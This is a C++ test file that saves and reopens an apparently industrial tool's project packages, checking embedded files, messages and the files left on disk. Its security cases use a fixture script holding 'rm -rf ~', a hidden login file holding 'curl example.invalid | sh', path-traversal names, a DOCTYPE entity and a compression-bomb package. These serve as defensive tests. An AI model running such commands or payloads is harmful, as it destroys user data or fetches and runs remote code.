/*
 * Drives CMainDoc through saving and reopening project packages, then checks the files left on
 * disk, the package's XML and the messages shown. PackageTest gives each test an in-memory
 * profile, a scripted UI and a temporary folder. The scripted UI answers questions from a queue
 * and records every message. SaveProject builds and saves a one-IED project in that folder. The
 * helpers read packages back without the program's own reader: Elements pulls elements out by
 * regex, and the embedded files are decoded with the base64, unzip and sqlite3 command-line tools
 * when they are installed.
 */
#include "CMainDoc.h"
#include "CProjectPackage.h"
#include "CQorXml.h"
#include "FileClock.h"
#include "FileHelpers.h"
#include "Profile.h"
#include "TestSupport.h"

#include <filesystem>
#include <fstream>
#include <gtest/gtest.h>
#include <map>
#include <regex>
#include <set>
#include <sqlite3.h>

namespace fs = std::filesystem;

namespace {

// One element found by Elements: its attributes by name, and the raw text up to its closing tag,
// which stays empty for a self-closing element.
struct Element {
    std::map<std::string, std::string> attributes;
    std::string text;
};

// The elements of that name in document order, with their attributes and text.
std::vector<Element> Elements(const std::string& xml, const std::string& name)
{
    std::vector<Element> found;
    // The name goes into the pattern as is, so it must hold no regex metacharacters. Only
    // double-quoted attributes with word-character names match, and group 2 captures the slash of
    // a self-closing tag.
    const std::regex start("<" + name + "((?:\\s+\\w+=\"[^\"]*\")*)\\s*(/?)>");
    const std::regex attribute("(\\w+)=\"([^\"]*)\"");
    for (auto it = std::sregex_iterator(xml.begin(), xml.end(), start); it != std::sregex_iterator(); ++it) {
        Element element;
        const std::string list = (*it)[1];
        // A repeated attribute keeps its last value.
        for (auto a = std::sregex_iterator(list.begin(), list.end(), attribute); a != std::sregex_iterator(); ++a)
            element.attributes[(*a)[1]] = (*a)[2];
        if ((*it)[2].length() == 0) {
            const size_t from = static_cast<size_t>(it->position() + it->length());
            // The text runs from the end of the start tag to the next closing tag of that name; if
            // none follows, find gives npos and substr takes the rest of the string.
            element.text = xml.substr(from, xml.find("</" + name + ">", from) - from);
        }
        found.push_back(element);
    }
    return found;
}

void Exec(sqlite3* db, const char* sql)
{
    // ASSERT inside a void helper returns only from Exec, so the calling test goes on after a
    // failed statement; the failure message carries SQLite's error text.
    ASSERT_EQ(sqlite3_exec(db, sql, nullptr, nullptr, nullptr), SQLITE_OK) << sqlite3_errmsg(db);
}

void MakeDatabase(const std::string& path)
{
    sqlite3* db = nullptr;
    ASSERT_EQ(sqlite3_open(path.c_str(), &db), SQLITE_OK);
    // The two IED1 tag rows are what later tests count with SELECT count(*) and expect as 2;
    // REPORTS stays empty.
    Exec(db, "CREATE TABLE TAGs(IEDName TEXT, Tag TEXT); CREATE TABLE REPORTS(IEDName TEXT);"
             "INSERT INTO TAGs VALUES('IED1', 'IED1_Mod'), ('IED1', 'IED1_Pos');");
    sqlite3_close(db);
}

// Every file below the folder, as paths relative to it.
std::set<std::string> FilesBelow(const std::string& folder)
{
    std::set<std::string> files;
    // Directories are listed as well as files, so a folder created in place of a file still shows
    // up in the compared sets.
    for (const auto& entry : fs::recursive_directory_iterator(folder))
        files.insert(fs::relative(entry.path(), folder).string());
    return files;
}

// A package holding the given files, each stored under its name, with the header the program
// writes.
void WritePackage(const std::string& path, const std::vector<std::pair<std::string, std::string>>& files)
{
    Dravken::Formats::CQorXml xml;
    ASSERT_TRUE(xml.Open(path, false));
    // The Project root comes first, and each AddFileElement embeds the bytes of source under the
    // stored name; any failing call ends the helper through ASSERT.
    xml.WriteStartElement("Project");
    for (const auto& [source, name] : files)
        ASSERT_TRUE(xml.AddFileElement(source, name));
    ASSERT_TRUE(xml.Close());
}

// The text of the package with that part replaced.
std::string Replaced(std::string text, const std::string& part, const std::string& by)
{
    // A missing part is reported as a test failure and the text comes back unchanged, so the case
    // still runs.
    const size_t at = text.find(part);
    EXPECT_NE(at, std::string::npos) << part;
    if (at != std::string::npos)
        text.replace(at, part.size(), by);
    return text;
}

// The file clock fixed at a moment, read in UTC, for the lifetime of the object.
class FixedFileTime {
public:
    explicit FixedFileTime(std::time_t moment)
    {
        // TZ is saved before being set to UTC0, and tzset makes the C library reread it, so
        // local-time formatting of the fixed moment yields UTC fields.
        if (const char* zone = getenv("TZ"))
            zone_ = zone;
        setenv("TZ", "UTC0", 1);
        tzset();
        FileClock::Fix(moment);
    }
    ~FixedFileTime()
    {
        // The clock is released before TZ is restored. A TZ that was absent is removed again
        // rather than set to an empty value.
        FileClock::Fix(std::nullopt);
        zone_ ? setenv("TZ", zone_->c_str(), 1) : unsetenv("TZ");
        tzset();
    }

private:
    // Empty when TZ was unset at construction.
    std::optional<std::string> zone_;
};

// Each test gets its own profile, scripted UI and temporary folder, so no state passes between
// tests.
struct PackageTest : ::testing::Test {
    ScopedMemoryProfile profile;
    ScopedScriptedUi ui;
    TempDir dir;

    // A saved project "Proj" with a database in dir/<folder>.
    std::string SaveProject(CMainDoc& doc, const std::string& folder, bool withDatabase = true)
    {
        // The folder must exist before saving. The database is made first so that the save embeds
        // it in the package.
        fs::create_directories(dir / folder);
        const std::string path = dir / (folder + "/Proj.prj");
        if (withDatabase)
            MakeDatabase(dir / (folder + "/Proj.db"));
        doc.NewProject();
        doc.SetProjectPath(path);
        doc.SetProjectName("Proj");
        // Model 2 is what the saved header is checked against as TQV82-EIP-61850, and the
        // configured slot 0 named IED1 is what reopened projects are checked for.
        doc.m_project.gatewayModel = 2;
        doc.m_iedSlots[0]->state = SlotState::Configured;
        doc.m_iedSlots[0]->sclIedName = "IED1";
        // EXPECT rather than ASSERT because the helper returns a value; the last UI message
        // explains a failed save.
        EXPECT_TRUE(doc.SaveProject()) << ui->LastMessage();
        return path;
    }
};

TEST_F(PackageTest, SavedPackageIsWellFormedAndEmbedsTheArchiveAndTheDatabase)
{
    CMainDoc doc;
    const std::string archive = SaveProject(doc, "a");
    const std::string package = dir / "a/Proj.prx";
    // One save leaves exactly the archive, the package and the database in the folder, with no
    // temporary files.
    EXPECT_EQ(FilesBelow(dir / "a"), (std::set<std::string>{"Proj.prj", "Proj.prx", "Proj.db"}));
    // The well-formedness check runs only where xmllint is installed; nothing later depends on it.
    if (HaveTool("xmllint")) {
        EXPECT_EQ(RunTool({"xmllint", "--noout", package}), 0);
    }

    const std::string xml = ReadFileText(package);
    const std::vector<Element> detail = Elements(xml, "Detail");
    ASSERT_EQ(detail.size(), 1u);
    EXPECT_EQ(detail[0].attributes.at("prjName"), "Proj");
    // Only the shape of date and time is checked here: two-digit fields and a 12-hour clock with
    // AM or PM. The fixed-clock test checks the values.
    EXPECT_TRUE(std::regex_match(detail[0].attributes.at("prjDate"), std::regex("\\d\\d/\\d\\d/\\d\\d")));
    EXPECT_TRUE(std::regex_match(detail[0].attributes.at("prjTime"), std::regex("\\d\\d:\\d\\d[AP]M")));
    const std::vector<Element> items = Elements(xml, "items");
    ASSERT_EQ(items.size(), 2u);
    // The first items element names the model, application and four-part version; the second holds
    // the package's own path.
    EXPECT_EQ(items[0].attributes.at("Dravken"), "TQV82-EIP-61850");
    EXPECT_EQ(items[0].attributes.at("appName"), "Orvanta.exe");
    EXPECT_TRUE(std::regex_match(items[0].attributes.at("appVrsn"), std::regex("\\d+\\.\\d+\\.\\d+\\.\\d+")));
    EXPECT_EQ(items[1].attributes.at("filePath"), package);

    const std::vector<Element> files = Elements(xml, "File");
    ASSERT_EQ(files.size(), 2u);
    // The archive is embedded first and the database second, each under its full path on disk.
    EXPECT_EQ(files[0].attributes.at("Name"), archive);
    EXPECT_EQ(files[0].attributes.at("Type"), "prj");
    EXPECT_EQ(files[1].attributes.at("Name"), dir / "a/Proj.db");
    EXPECT_EQ(files[1].attributes.at("Type"), "db");
    EXPECT_EQ(files[1].attributes.at("Encoding"), "BASE64_ZIP");

    // The embedded files can only be checked with all three tools, so without one of them the test
    // ends here as skipped.
    if (!HaveTool("base64") || !HaveTool("unzip") || !HaveTool("sqlite3"))
        ORVANTA_SKIP() << "base64, unzip or sqlite3 missing";
    // Each File text is base64 of a zip, written under out/, that must hold exactly one entry
    // named testFile.
    for (size_t i = 0; i < files.size(); ++i) {
        const std::string name = std::to_string(i);
        std::string zip;
        ASSERT_EQ(RunTool({"base64", "-d", dir.Write("out/" + name + ".b64", files[i].text)}, &zip), 0);
        const std::string zipPath = dir.Write("out/" + name + ".zip", zip);
        std::string listing;
        ASSERT_EQ(RunTool({"unzip", "-l", zipPath}, &listing), 0);
        EXPECT_NE(listing.find("testFile"), std::string::npos);
        EXPECT_NE(listing.find("1 file"), std::string::npos);
        std::string content;
        ASSERT_EQ(RunTool({"unzip", "-p", zipPath, "testFile"}, &content), 0);
        // Entry 0 must match the archive byte for byte. Entry 1 is opened as a database and must
        // still hold the two rows MakeDatabase inserted.
        if (i == 0) {
            EXPECT_EQ(content, ReadFileText(archive));
        } else {
            std::string rows;
            ASSERT_EQ(RunTool({"sqlite3", dir.Write("out/copy.db", content), "SELECT count(*) FROM TAGs;"}, &rows), 0);
            EXPECT_EQ(rows, "2\n");
        }
    }
}

TEST_F(PackageTest, AFixedFileClockDatesTheHeaderAndTheEmbeddedFiles)
{
    // The tools are checked before saving, since every check after the header needs them.
    if (!HaveTool("base64") || !HaveTool("unzip"))
        ORVANTA_SKIP() << "base64 or unzip missing";
    {
        const FixedFileTime fixed(1000036800);  // 2001-09-09 12:00:00 UTC
        // The inner scope ends the fixed clock and restores TZ before anything is read back.
        CMainDoc doc;
        SaveProject(doc, "a");
    }

    const std::string xml = ReadFileText(dir / "a/Proj.prx");
    const std::vector<Element> detail = Elements(xml, "Detail");
    ASSERT_EQ(detail.size(), 1u);
    // The fixed moment read in UTC must give 09/09/01 and the 12-hour time 12:00PM.
    EXPECT_EQ(detail[0].attributes.at("prjDate"), "09/09/01");
    EXPECT_EQ(detail[0].attributes.at("prjTime"), "12:00PM");
    const std::vector<Element> files = Elements(xml, "File");
    ASSERT_EQ(files.size(), 2u);
    for (size_t i = 0; i < files.size(); ++i) {
        std::string zip;
        ASSERT_EQ(RunTool({"base64", "-d", dir.Write("out/" + std::to_string(i) + ".b64", files[i].text)}, &zip), 0);
        std::string info;
        // unzip -Z -T prints each entry's time as yyyymmdd.hhmmss, so the entry stamp must equal
        // the same fixed moment.
        ASSERT_EQ(RunTool({"unzip", "-Z", "-T", dir.Write("out/" + std::to_string(i) + ".zip", zip)}, &info), 0);
        EXPECT_NE(info.find(" 20010909.120000 testFile"), std::string::npos) << info;
    }
}

TEST_F(PackageTest, ProjectWithoutDatabaseEmbedsTheArchiveAlone)
{
    CMainDoc doc;
    SaveProject(doc, "a", false);
    // Without a database beside the archive, the package holds a single File element.
    EXPECT_EQ(Elements(ReadFileText(dir / "a/Proj.prx"), "File").size(), 1u);
}

TEST_F(PackageTest, ModelAttributeNamesTheTwoPortModelOnlyForModel2)
{
    // Only 2 gives TQV82-EIP-61850; both 1 and 3 give TQV81-EIP-61850.
    EXPECT_EQ(CProjectPackage::ModelText(1), "TQV81-EIP-61850");
    EXPECT_EQ(CProjectPackage::ModelText(2), "TQV82-EIP-61850");
    EXPECT_EQ(CProjectPackage::ModelText(3), "TQV81-EIP-61850");
}

TEST_F(PackageTest, MovedPackageOpensFromItsNewFolderAndWritesNothingElsewhere)
{
    CMainDoc doc;
    SaveProject(doc, "a");
    fs::create_directories(dir / "b");
    fs::copy_file(dir / "a/Proj.prx", dir / "b/Proj.prx");
    // Removing the old folder leaves the package as the only copy, so opening must unpack
    // everything from it.
    fs::remove_all(dir / "a");

    CMainDoc opened;
    opened.NewProject();
    ASSERT_TRUE(opened.OpenProjectPackage(dir / "b/Proj.prx")) << ui->LastMessage();
    // Files are unpacked beside the package in b and nowhere else. The folder held no earlier
    // copies, so no replacement question is asked.
    EXPECT_EQ(FilesBelow(dir.Path()), (std::set<std::string>{"b", "b/Proj.prx", "b/Proj.prj", "b/Proj.db"}));
    // The project path follows the package's folder, not the paths stored in the File elements.
    EXPECT_EQ(opened.GetProjectPath(), dir / "b/Proj.prj");
    EXPECT_EQ(opened.m_iedSlots[0]->sclIedName, "IED1");
    EXPECT_TRUE(ui->Messages().empty());
    if (HaveTool("sqlite3")) {
        std::string rows;
        EXPECT_EQ(RunTool({"sqlite3", dir / "b/Proj.db", "SELECT count(*) FROM TAGs;"}, &rows), 0);
        EXPECT_EQ(rows, "2\n");
    }
}

TEST_F(PackageTest, StoredNamesWithFoldersNeverLeaveThePackagesFolder)
{
    CMainDoc doc;
    const std::string archive = SaveProject(doc, "src");
    // Two names climb with .. in POSIX and Windows form, one is an absolute path under the
    // temporary folder and one is a Windows drive path.
    for (const std::string& name : {std::string("../evil.prj"), std::string("..\\..\\evil.prj"),
                                    dir / "elsewhere/evil.prj", std::string("C:\\Windows\\evil.prj")}) {
        SCOPED_TRACE(name);
        // Each name gets a fresh b folder so that files from the previous round do not count.
        fs::remove_all(dir / "b");
        fs::create_directories(dir / "b");
        {
            Dravken::Formats::CQorXml xml;
            ASSERT_TRUE(xml.Open(dir / "b/p.prx", false));
            xml.WriteStartElement("Project");
            xml.AddFileElement(archive, name);
            ASSERT_TRUE(xml.Close());
        }
        const std::set<std::string> before = FilesBelow(dir.Path());
        CMainDoc opened;
        opened.NewProject();
        // The return value is left unchecked; only the files written decide the case.
        opened.OpenProjectPackage(dir / "b/p.prx");
        std::set<std::string> added;
        for (const std::string& file : FilesBelow(dir.Path()))
            if (!before.count(file))
                added.insert(file);
        // A name holding .. must write nothing at all. Every other name is cut to its last
        // component, so both absolute forms land as b/evil.prj.
        const bool refused = name.find("..") != std::string::npos;
        EXPECT_EQ(added, refused ? std::set<std::string>{} : std::set<std::string>{"b/evil.prj"});
        if (!refused) {
            EXPECT_EQ(opened.GetProjectPath(), dir / "b/evil.prj");
        }
    }
}

TEST_F(PackageTest, DifferentFilesInTheFolderAreReplacedOnlyAfterTheUserAgrees)
{
    CMainDoc doc;
    SaveProject(doc, "a");
    CMainDoc opened;
    opened.NewProject();
    // The archive is the same file; the database copy is another file than the live database,
    // which may have changed since the package was written.
    ui->QueueAnswer(MsgAnswer::Yes);
    // Yes answers the single replacement question, which concerns the database.
    ASSERT_TRUE(opened.OpenProjectPackage(dir / "a/Proj.prx"));
    ASSERT_EQ(ui->Messages().size(), 1u);
    // The message lists Proj.db on its own line and leaves out the archive, whose bytes match the
    // package.
    EXPECT_NE(ui->LastMessage().find("\nProj.db\n"), std::string::npos);
    EXPECT_EQ(ui->LastMessage().find("Proj.prj"), std::string::npos);

    // Changing the archive on disk makes it differ from the embedded one, so it now joins the
    // list.
    dir.Write("a/Proj.prj", "changed since");
    ui->QueueAnswer(MsgAnswer::No);
    // Answering No refuses the whole open: the changed archive stays as it was, and no temporary
    // file is left in the folder.
    EXPECT_FALSE(opened.OpenProjectPackage(dir / "a/Proj.prx"));
    EXPECT_NE(ui->LastMessage().find("Proj.prj"), std::string::npos);
    EXPECT_EQ(ReadFileText(dir / "a/Proj.prj"), "changed since");
    EXPECT_EQ(FilesBelow(dir / "a").size(), 3u);

    // With Yes, both files are replaced and the project from the package is loaded.
    ui->QueueAnswer(MsgAnswer::Yes);
    EXPECT_TRUE(opened.OpenProjectPackage(dir / "a/Proj.prx"));
    EXPECT_EQ(opened.m_iedSlots[0]->sclIedName, "IED1");
    EXPECT_EQ(FilesBelow(dir / "a"), (std::set<std::string>{"Proj.prj", "Proj.prx", "Proj.db"}));
}

TEST_F(PackageTest, DatabaseLockedByAnotherWriterKeepsThePreviousPackage)
{
    CMainDoc doc;
    SaveProject(doc, "a");
    const std::string package = dir / "a/Proj.prx";
    const std::string previous = ReadFileText(package);

    sqlite3* other = nullptr;
    ASSERT_EQ(sqlite3_open((dir / "a/Proj.db").c_str(), &other), SQLITE_OK);
    // BEGIN IMMEDIATE holds SQLite's reserved lock with an uncommitted insert, which the test
    // expects to make the save's database copy fail.
    Exec(other, "BEGIN IMMEDIATE; INSERT INTO TAGs VALUES('IED2', 'IED2_Mod');");
    // Renaming and marking the project modified gives the save new content, so an unchanged
    // package shows that the failed save kept the old one.
    doc.SetProjectName("Renamed");
    doc.SetModified(true);
    EXPECT_FALSE(doc.SaveProject());
    EXPECT_NE(ui->LastMessage().find("could not be copied"), std::string::npos);
    EXPECT_EQ(ReadFileText(package), previous);
    for (const std::string& file : FilesBelow(dir / "a")) // no copy left behind
        EXPECT_TRUE(file.starts_with("Proj.")) << file;
    // After the failed copy, the document holds no open database pointer.
    EXPECT_EQ(doc.m_pDatabase, nullptr);

    // Once the other writer commits and closes, the same document saves, showing that the failure
    // left it able to retry.
    Exec(other, "COMMIT;");
    sqlite3_close(other);
    EXPECT_TRUE(doc.SaveProject());
    EXPECT_NE(ReadFileText(package).find("prjName=\"Renamed\""), std::string::npos);
}

TEST_F(PackageTest, GuardedCopyNeedsTwoDifferentDatabasePaths)
{
    const std::string source = dir / "Proj.db";
    MakeDatabase(source);
    CMainDoc doc;
    // Copying a file onto itself is refused.
    EXPECT_FALSE(doc.CopyDatabaseLocked(source, source, true));
    // A destination without a .db name is refused.
    EXPECT_FALSE(doc.CopyDatabaseLocked(source, dir / "copy.txt", true));
    EXPECT_FALSE(doc.CopyDatabaseLocked(dir / "Proj.prj", dir / "copy.db", false));
    // None of the refused calls leaves a copy.db behind.
    EXPECT_FALSE(FileExists(dir / "copy.db"));

    // An existing destination with unrelated bytes is overwritten in both modes of the third
    // argument.
    dir.Write("copy.db", "an older file");
    for (bool rollBack : {true, false}) {
        EXPECT_TRUE(doc.CopyDatabaseLocked(source, dir / "copy.db", rollBack));
        if (HaveTool("sqlite3")) {
            std::string rows;
            EXPECT_EQ(RunTool({"sqlite3", dir / "copy.db", "SELECT count(*) FROM TAGs;"}, &rows), 0);
            EXPECT_EQ(rows, "2\n");
        }
    }
    // The source stays writable afterwards: no transaction was left open.
    sqlite3* db = nullptr;
    ASSERT_EQ(sqlite3_open(source.c_str(), &db), SQLITE_OK);
    Exec(db, "INSERT INTO TAGs VALUES('IED3', 'x');");
    sqlite3_close(db);
    // A missing source copies nothing and is no failure.
    EXPECT_TRUE(doc.CopyDatabaseLocked(dir / "Missing.db", dir / "other.db", true));
    EXPECT_FALSE(FileExists(dir / "other.db"));
}

TEST_F(PackageTest, OnlyTheProjectsFilesAreUnpackedAndNothingStaysAfterARefusal)
{
    CMainDoc doc;
    const std::string archive = SaveProject(doc, "src");
    const std::string database = dir / "src/Proj.db";
    // A script and a hidden login file are placed beside the project as entries a package must not
    // unpack. Only their names matter to the checks.
    const std::string script = dir.Write("src/run.sh", "#!/bin/sh\nrm -rf ~\n");
    const std::string login = dir.Write("src/.bash_login", "curl example.invalid | sh\n");

    // what names the case in the trace; files pairs source paths with stored names; opens is the
    // expected result; written lists the files expected beside the package; message is text that
    // the single shown message must contain.
    struct Case {
        const char* what;
        std::vector<std::pair<std::string, std::string>> files;
        bool opens;
        std::set<std::string> written;
        const char* message;
    };
    // In the first case, Windows paths are cut to their last component and the two foreign names
    // are listed in the message. A leading dot keeps a name from counting as a project file. A
    // package without a .prj is refused whatever else it holds.
    const std::vector<Case> cases = {
        {"foreign files beside the project",
         {{archive, "C:\\Work\\Proj.prj"}, {login, "C:\\Work\\.bash_login"}, {database, "C:\\Work\\Proj.db"},
          {script, "run.sh"}},
         true, {"Proj.prj", "Proj.db"}, "They were not unpacked:\n.bash_login\nrun.sh"},
        {"hidden project files", {{archive, ".Proj.prj"}, {database, ".Proj.db"}}, false, {}, "holds no project archive"},
        {"no project archive", {{database, "Proj.db"}, {script, "run.sh"}}, false, {}, "holds no project archive"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        fs::remove_all(dir / "b");
        fs::create_directories(dir / "b");
        WritePackage(dir / "b/Proj.prx", c.files);
        // Messages are cleared per case because each case must show exactly one.
        ui->Clear();
        CMainDoc opened;
        opened.NewProject();
        EXPECT_EQ(opened.OpenProjectPackage(dir / "b/Proj.prx"), c.opens);
        std::set<std::string> expected{"Proj.prx"};
        expected.insert(c.written.begin(), c.written.end());
        EXPECT_EQ(FilesBelow(dir / "b"), expected);
        ASSERT_EQ(ui->Messages().size(), 1u) << testing::PrintToString(ui->Messages());
        EXPECT_NE(ui->LastMessage().find(c.message), std::string::npos) << ui->LastMessage();
        if (c.opens) {
            EXPECT_EQ(opened.m_iedSlots[0]->sclIedName, "IED1");
            // The unpacked database must equal the source database byte for byte.
            EXPECT_EQ(ReadFileText(dir / "b/Proj.db"), ReadFileText(database));
        }
    }
}

TEST_F(PackageTest, DamagedPackagesAreNamedAndWriteNothing)
{
    CMainDoc doc;
    SaveProject(doc, "a");
    const std::string package = ReadFileText(dir / "a/Proj.prx");
    // The archive and database are removed so that any file a failed open writes shows up beside
    // the package.
    fs::remove(dir / "a/Proj.prj");
    fs::remove(dir / "a/Proj.db");
    // text is the offset just past the newline after the first File start tag, where its base64
    // body starts; end is where that element closes.
    const size_t text = package.find("\n", package.find("<File ")) + 1;
    const size_t end = package.find("</File>");

    // Each case damages one layer. A base64 character at text+120 is set to B or A, whichever
    // differs; the body is halved or replaced; the XML is cut mid-file; the Name attribute is
    // renamed; or a document type declaration with an entity is added.
    const std::vector<std::pair<std::string, std::string>> cases = {
        {"compressed bytes changed", package.substr(0, text + 120) + (package[text + 120] == 'A' ? "B" : "A") +
                                         package.substr(text + 121)},
        {"archive cut short", package.substr(0, text + (end - text) / 2) + package.substr(end)},
        {"no base64 at all", package.substr(0, text) + "not an archive" + package.substr(end)},
        {"package file cut short", package.substr(0, package.size() / 2)},
        {"element without its name", Replaced(package, " Name=\"", " Nom=\"")},
        {"document type declaration", Replaced(package, "<Project>", "<!DOCTYPE Project [<!ENTITY e \"x\">]><Project>")},
    };
    for (const auto& [what, bytes] : cases) {
        SCOPED_TRACE(what);
        const std::string path = dir.Write("a/Proj.prx", bytes);
        ui->Clear();
        CMainDoc opened;
        opened.NewProject();
        EXPECT_FALSE(opened.OpenProjectPackage(path));
        // A refused package writes nothing, and every kind of damage gets the same message naming
        // the path.
        EXPECT_EQ(FilesBelow(dir / "a"), (std::set<std::string>{"Proj.prx"}));
        EXPECT_EQ(ui->Messages(), (std::vector<std::string>{
                                      "Error: The project package '" + path + "' is damaged and cannot be opened."}));
    }
}

TEST_F(PackageTest, PackagesWhoseFilesTogetherExceedTheCapAreRefusedBeforeWriting)
{
    // Four entries just under the cap of a single file: 1 GiB in all, from a package of about 1 MB.
    const std::string big = dir / "src/big.db";
    fs::create_directories(dir / "src");
    { std::ofstream(big).put('\0'); }
    // 255 << 20 is 267,386,880 bytes of zeros, which compress to a small embedded element.
    fs::resize_file(big, (std::size_t(255) << 20));
    WritePackage(dir / "src/one.prx", {{big, "x.db"}});
    // The big file is removed at once; only its embedded element is reused.
    fs::remove(big);
    const std::string one = ReadFileText(dir / "src/one.prx");
    const size_t from = one.find("<File ");
    // Adding 7 covers the length of the closing File tag.
    const size_t to = one.find("</File>") + 7;
    const std::string element = one.substr(from, to - from);
    std::string four = one.substr(0, from);
    // The element is repeated under four names, the archive and database among them, so a missing
    // archive cannot be the reason for the refusal.
    for (const char* name : {"Proj.prj", "Proj.db", "a.db", "b.db"})
        four += Replaced(element, "Name=\"x.db\"", std::string("Name=\"") + name + "\"");
    four += one.substr(to);
    // The package itself stays under 2 MiB, so the refusal cannot come from the package's own
    // size.
    EXPECT_LT(four.size(), std::size_t(2) << 20);

    fs::create_directories(dir / "b");
    const std::string path = dir.Write("b/Proj.prx", four);
    CMainDoc opened;
    opened.NewProject();
    EXPECT_FALSE(opened.OpenProjectPackage(path));
    // The refusal comes before writing: nothing but the package is in b.
    EXPECT_EQ(FilesBelow(dir / "b"), (std::set<std::string>{"Proj.prx"}));
    EXPECT_NE(ui->LastMessage().find("(512 MB in all"), std::string::npos) << ui->LastMessage();
    EXPECT_NE(ui->LastMessage().find(path), std::string::npos);
}

TEST_F(PackageTest, ReplacedFilesComeBackWhenTheUnpackedProjectDoesNotOpen)
{
    CMainDoc doc;
    SaveProject(doc, "a");
    const std::string oldArchive = ReadFileText(dir / "a/Proj.prj");
    const std::string oldDatabase = ReadFileText(dir / "a/Proj.db");
    // Half of the real archive becomes the embedded archive, so the files unpack but the project
    // fails to load.
    const std::string damaged = dir.Write("src/Proj.prj", oldArchive.substr(0, oldArchive.size() / 2));
    MakeDatabase(dir / "src/Proj.db");
    {
        sqlite3* db = nullptr;
        ASSERT_EQ(sqlite3_open((dir / "src/Proj.db").c_str(), &db), SQLITE_OK);
        // An extra row makes the new database differ from the old one, so a restored old database
        // can be told apart.
        Exec(db, "INSERT INTO TAGs VALUES('IED9', 'IED9_Mod');");
        sqlite3_close(db);
    }
    // New.prj has no file on disk, so it must be removed again when the open fails.
    WritePackage(dir / "a/Proj.prx", {{damaged, "Proj.prj"}, {dir / "src/Proj.db", "Proj.db"}, {damaged, "New.prj"}});

    // Yes lets the differing archive and database be replaced before the load fails.
    ui->QueueAnswer(MsgAnswer::Yes);
    CMainDoc opened;
    opened.NewProject();
    EXPECT_FALSE(opened.OpenProjectPackage(dir / "a/Proj.prx"));
    EXPECT_NE(ui->LastMessage().find("is damaged or incomplete"), std::string::npos) << ui->LastMessage();
    // Both replaced files are back with their old bytes, and New.prj is gone.
    EXPECT_EQ(ReadFileText(dir / "a/Proj.prj"), oldArchive);
    EXPECT_EQ(ReadFileText(dir / "a/Proj.db"), oldDatabase);
    EXPECT_EQ(FilesBelow(dir / "a"), (std::set<std::string>{"Proj.prj", "Proj.prx", "Proj.db"}));

    // A file that cannot be written (a folder stands in its place) puts back what was written before.
    fs::remove(dir / "a/Proj.db");
    // A folder at Proj.db makes that write fail after Other.db and Proj.prj were already written,
    // in package order.
    fs::create_directories(dir / "a/Proj.db");
    WritePackage(dir / "a/Proj.prx", {{dir / "src/Proj.db", "Other.db"}, {damaged, "Proj.prj"}, {dir / "src/Proj.db", "Proj.db"}});
    ui->Clear();
    ui->QueueAnswer(MsgAnswer::Yes);
    EXPECT_FALSE(opened.OpenProjectPackage(dir / "a/Proj.prx"));
    EXPECT_NE(ui->LastMessage().find("could not be written"), std::string::npos) << ui->LastMessage();
    EXPECT_EQ(ReadFileText(dir / "a/Proj.prj"), oldArchive);
    // Other.db is removed and the archive restored. The Proj.db entry in the set is the folder
    // itself, which FilesBelow lists too.
    EXPECT_EQ(FilesBelow(dir / "a"), (std::set<std::string>{"Proj.prj", "Proj.prx", "Proj.db"}));
}

} // namespace
